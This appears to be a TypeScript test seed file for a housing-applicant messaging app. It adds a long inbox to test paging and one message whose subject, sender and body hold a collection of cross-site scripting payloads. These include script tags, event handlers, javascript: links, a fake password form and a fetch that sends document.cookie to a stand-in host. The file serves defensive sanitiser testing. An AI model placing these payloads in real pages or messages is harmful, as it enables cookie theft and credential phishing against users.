// Further messages for the inboxes of partners 2 and 1011: a long inbox holding more messages
// than the app's one page of 50, and a message whose body carries hostile markup, so that the
// app's handling of both can be seen and tested.
import { type Db, sql } from './db';
import { messageTime, startOfDay, DAY, MINUTE } from './dates';

/** Applicant 10110002: 60 messages in all, so `count` exceeds the 50 a page lists. */
export const LONG_INBOX_APPLICANT = 10110002;
export const LONG_INBOX_EXTRA = 56;

/** Applicant 20002: its newest message carries hostile markup. */
export const HOSTILE_APPLICANT = 20002;
export const HOSTILE_SUBJECT = 'Update to your rent account <img src=x onerror=alert(1)>';

/**
 * Every address the hostile body names ends in this. None of them may ever be asked for: the
 * app must neither run, frame, submit, style nor refresh to anything in it.
 */
export const HOSTILE_HOST = 'hostile.invalid';

export const HOSTILE_BODY = [
  '<p>Dear tenant,</p>',
  '<p onclick="alert(\'onclick\')" onmouseover="alert(\'mouseover\')">Your rent account has been <strong>updated</strong>.</p>',
  '<script>alert("script"); window.__hostileRan = true;</script>',
  `<script src="https://script.${HOSTILE_HOST}/steal.js"></script>`,
  `<img src="data:image/gif;base64,AAAA" alt="" onerror="fetch('https://img.${HOSTILE_HOST}/?c=' + document.cookie); alert('onerror')">`,
  '<p><a href="javascript:alert(\'link\')">Check your balance</a></p>',
  '<p><a href="JaVaScRiPt:window.__hostileRan=true">See the statement</a></p>',
  `<iframe src="https://frame.${HOSTILE_HOST}/"></iframe>`,
  '<iframe srcdoc="<script>parent.alert(\'srcdoc\')</script>"></iframe>',
  `<form action="https://form.${HOSTILE_HOST}/collect" method="post"><p>Confirm your password:</p><input name="pin" type="password" autofocus onfocus="alert('onfocus')"><button type="submit">Confirm</button></form>`,
  `<style>body { background: url("https://style.${HOSTILE_HOST}/bg.png"); }</style>`,
  `<p style="background-image: url('https://inline.${HOSTILE_HOST}/x.png')">Kind regards,</p>`,
  `<link rel="stylesheet" href="https://link.${HOSTILE_HOST}/a.css">`,
  `<meta http-equiv="refresh" content="0; url=https://meta.${HOSTILE_HOST}/">`,
  `<object data="https://object.${HOSTILE_HOST}/x.swf"></object>`,
  `<embed src="https://embed.${HOSTILE_HOST}/x.swf">`,
  '<svg onload="alert(\'svg\')"><script>alert("svg script")</script></svg>',
  '<details open ontoggle="alert(\'ontoggle\')"><summary>Rent Team</summary></details>',
].join('');

const LONG_INBOX_SUBJECTS = [
  'Weekly property bulletin',
  'Your bid has been received',
  'Bidding cycle closing soon',
  'Re: Question about my band',
  'Reminder: keep your details up to date',
  'New homes advertised this week',
  'Your place on the shortlist',
];

function insert(
  db: Db,
  applicantId: number,
  message: { from: string; subject: string; body: string; at: number; status: string },
) {
  sql(
    db,
    `INSERT INTO messages (applicant_id, message_from, subject, body, creation_time, sort_key, read_status)
     VALUES (?, ?, ?, ?, ?, ?, ?)`,
  ).run(
    applicantId,
    message.from,
    message.subject,
    message.body,
    messageTime(message.at),
    message.at,
    message.status,
  );
}

function applicantName(db: Db, id: number): string | null {
  const row = sql(db, 'SELECT name FROM applicants WHERE id = ?').get(id) as
    { name: string } | undefined;
  return row?.name ?? null;
}

/** Adds the long inbox and the hostile message; applicants that are not seeded get nothing. */
export function seedMessages(db: Db, now: number): void {
  const longInbox = applicantName(db, LONG_INBOX_APPLICANT);
  if (longInbox) {
    // Older than the applicant's other messages, one every two days before them.
    const oldest = startOfDay(now) - 20 * DAY;
    for (let i = 0; i < LONG_INBOX_EXTRA; i += 1) {
      const sent = i % 7 === 3;
      const subject = LONG_INBOX_SUBJECTS[i % LONG_INBOX_SUBJECTS.length]!;
      insert(db, LONG_INBOX_APPLICANT, {
        from: sent ? longInbox : 'Lettings Team',
        subject: `${subject} (${i + 1})`,
        body: sent
          ? `<p>Hello,</p><p>A question about message ${i + 1}.</p><p>Thanks, ${longInbox.split(' ')[0]}</p>`
          : `<p>Dear applicant,</p><p>This is message <strong>${i + 1}</strong> of your inbox.</p><ul><li>Read the adverts</li><li>Place up to <em>three</em> bids</li></ul><p>See <a href="https://www.example.org/adverts">the adverts</a>.</p>`,
        at: oldest - (LONG_INBOX_EXTRA - i) * 2 * DAY + (9 * 60 + i) * MINUTE,
        status: sent ? 'Sent' : i % 5 === 0 ? 'Unread' : 'Read',
      });
    }
  }
  if (applicantName(db, HOSTILE_APPLICANT)) {
    insert(db, HOSTILE_APPLICANT, {
      from: 'Rent Team <script>alert(1)</script>',
      subject: HOSTILE_SUBJECT,
      body: HOSTILE_BODY,
      at: now - 30 * MINUTE,
      status: 'Unread',
    });
  }
}
